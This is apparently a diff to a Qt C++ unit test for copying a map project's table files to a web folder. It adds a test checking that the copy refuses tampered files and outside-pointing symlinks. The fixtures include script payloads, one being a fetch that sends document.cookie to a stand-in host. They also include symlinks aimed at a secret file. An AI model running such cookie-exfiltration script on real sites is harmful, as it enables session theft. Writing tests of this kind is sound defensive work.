@@ -27,6 +27,13 @@ QByteArray readFile(const QString &path)
     return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
 }
 
+// A small table file holding one text, as the program writes it.
+QByteArray tableFile(const QString &text)
+{
+    return ptfLines({"/* Portable Table Format 1.0 */", "porTables[porTables.length] = new Array(", "\"Name\",",
+                     "\"" + text + "\",", "1);"});
+}
+
 // Every file below `dir`, relative, sorted.
 QStringList filesBelow(const QString &dir)
 {
@@ -57,9 +64,9 @@ private slots:
         QVERIFY(m_root.isValid());
         QDir(m_root.path()).removeRecursively();
         QDir().mkpath(m_root.path());
-        writeFile(project("stations.ptf"), "stations");
-        writeFile(project("LINES.PTF"), "lines");
-        writeFile(project("town.ppr"), "project");
+        writeFile(project("stations.ptf"), tableFile("stations"));
+        writeFile(project("LINES.PTF"), tableFile("lines"));
+        writeFile(project("town.ppr"), tableFile("project"));
         writeFile(project("notes.txt"), "not published");
         writeFile(project("webloader.htm"), "only the viewer's pages are published");
         writeFile(program("CorvettaView/index.htm"), "start page");
@@ -151,7 +158,7 @@ private slots:
                  qPrintable(m_prompts.records[0].text));
         if (answer) {
             QCOMPARE(result, int(CopySucceeded));
-            QCOMPARE(readFile(target("stations.ptf")), QByteArray("stations"));
+            QCOMPARE(readFile(target("stations.ptf")), tableFile("stations"));
             QCOMPARE(readFile(target("index.htm")), QByteArray("start page"));
             QCOMPARE(filesBelow(target()).size(), 7);
         } else {
@@ -165,7 +172,7 @@ private slots:
     {
         writeFile(target("stations.ptf"), "old stations");
         QCOMPARE(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Replace), int(CopySucceeded));
-        QCOMPARE(readFile(target("stations.ptf")), QByteArray("stations"));
+        QCOMPARE(readFile(target("stations.ptf")), tableFile("stations"));
         QVERIFY(m_prompts.records.isEmpty());
     }
 
@@ -173,7 +180,7 @@ private slots:
     {
         QCOMPARE(CopyWebFiles(m_state, m_prompts, project(), true, true), int(CopySucceeded));
         QVERIFY(m_prompts.records.isEmpty());
-        QCOMPARE(readFile(project("stations.ptf")), QByteArray("stations"));
+        QCOMPARE(readFile(project("stations.ptf")), tableFile("stations"));
         QCOMPARE(readFile(project("index.htm")), QByteArray("start page"));
     }
 
@@ -185,6 +192,52 @@ private slots:
             QCOMPARE(CopyWebFiles(m_state, m_prompts, inside, true, false, OverwritePolicy::Replace),
                      int(CopySucceeded));
         QCOMPARE(filesBelow(inside), QStringList({"LINES.PTF", "images/line_map_1.jpg", "stations.ptf", "town.ppr"}));
+    }
+
+    // A project that came from someone else: table files carrying code, and links to files
+    // and folders elsewhere on the computer.
+    void leavesOutWhatIsNoTableOrLeadsOutside()
+    {
+        const QString outside = m_root.filePath("outside");
+        writeFile(outside + "/secret.txt", "secret");
+        writeFile(outside + "/pics/a.jpg", "secret picture");
+        writeFile(outside + "/evil.ptf", tableFile("secret table"));
+        writeFile(project("line_graphic.ptf"), "alert(document.cookie);" + tableFile("read by the program"));
+        writeFile(project("prefs.ptf"), "fetch('https://elsewhere.test/'+document.cookie)");
+        QVERIFY(QFile::link(outside + "/evil.ptf", project("linked.ptf")));
+        QVERIFY(QFile::link(project("stations.ptf"), project("inside.ptf")));
+        writeFile(project("images/own.jpg"), "own picture");
+        QVERIFY(QFile::link(outside + "/secret.txt", project("images/secret.jpg")));
+        QVERIFY(QFile::link(outside + "/pics", project("images/pics")));
+        QVERIFY(QFile::link(project("images/own.jpg"), project("images/again.jpg")));
+
+        QList<RefusedFile> refused;
+        QCOMPARE(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask, {}, &refused),
+                 int(CopyFilesRefused));
+        QCOMPARE(refused, QList<RefusedFile>({{"line_graphic.ptf", RefusedFile::NotATableFile},
+                                              {"linked.ptf", RefusedFile::LeadsOutside},
+                                              {"prefs.ptf", RefusedFile::NotATableFile},
+                                              {"images/pics", RefusedFile::LeadsOutside},
+                                              {"images/secret.jpg", RefusedFile::LeadsOutside}}));
+        QCOMPARE(filesBelow(target()), QStringList({"LINES.PTF", "images/again.jpg", "images/own.jpg", "inside.ptf",
+                                                    "stations.ptf", "town.ppr"}));
+        QCOMPARE(readFile(target("inside.ptf")), tableFile("stations"));
+        QCOMPARE(readFile(target("images/again.jpg")), QByteArray("own picture"));
+        QVERIFY(!QFileInfo::exists(target("images/pics")));
+        QCOMPARE(refusedFilesList(refused).split('\n').first(), QString("line_graphic.ptf: not a valid table file"));
+        QCOMPARE(refusedFilesList(refused).split('\n').last(),
+                 QString("images/secret.jpg: a link to a place outside the project folder"));
+        QCOMPARE(unsafeTableFiles(project()), refused.mid(0, 3));
+
+        // The images folder itself a link elsewhere.
+        QDir(project("images")).removeRecursively();
+        QDir(target()).removeRecursively();
+        QVERIFY(QFile::link(outside + "/pics", project("images")));
+        QCOMPARE(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask, {}, &refused),
+                 int(CopyFilesRefused));
+        QCOMPARE(refused.last(), RefusedFile({"images", RefusedFile::LeadsOutside}));
+        QVERIFY(!QFileInfo::exists(target("images")));
+        QVERIFY(m_prompts.records.isEmpty());
     }
 
     void failuresGiveTheirNumber_data()
@@ -221,7 +274,7 @@ private slots:
         m_prompts.defaultConfirm = true;
         QCOMPARE(CopyWebFiles(m_state, m_prompts, t, true, true), expected);
         if (fault == "target file blocked") // the files before the failure stay
-            QCOMPARE(readFile(target("LINES.PTF")), QByteArray("lines"));
+            QCOMPARE(readFile(target("LINES.PTF")), tableFile("lines"));
         QCOMPARE(copyErrorMessage(expected), QString("Error during copying (%1)").arg(expected));
     }
 
@@ -235,7 +288,7 @@ private slots:
                                   return true;
                               }),
                  int(CopySucceeded));
-        const qint64 total = (3 << 20) + QByteArray("stationslinesproject").size();
+        const qint64 total = (3 << 20) + (tableFile("stations") + tableFile("lines") + tableFile("project")).size();
         QVERIFY(steps.size() >= 4);
         QCOMPARE(steps.first(), qMakePair(qint64(0), total));
         QCOMPARE(steps.last(), qMakePair(total, total));
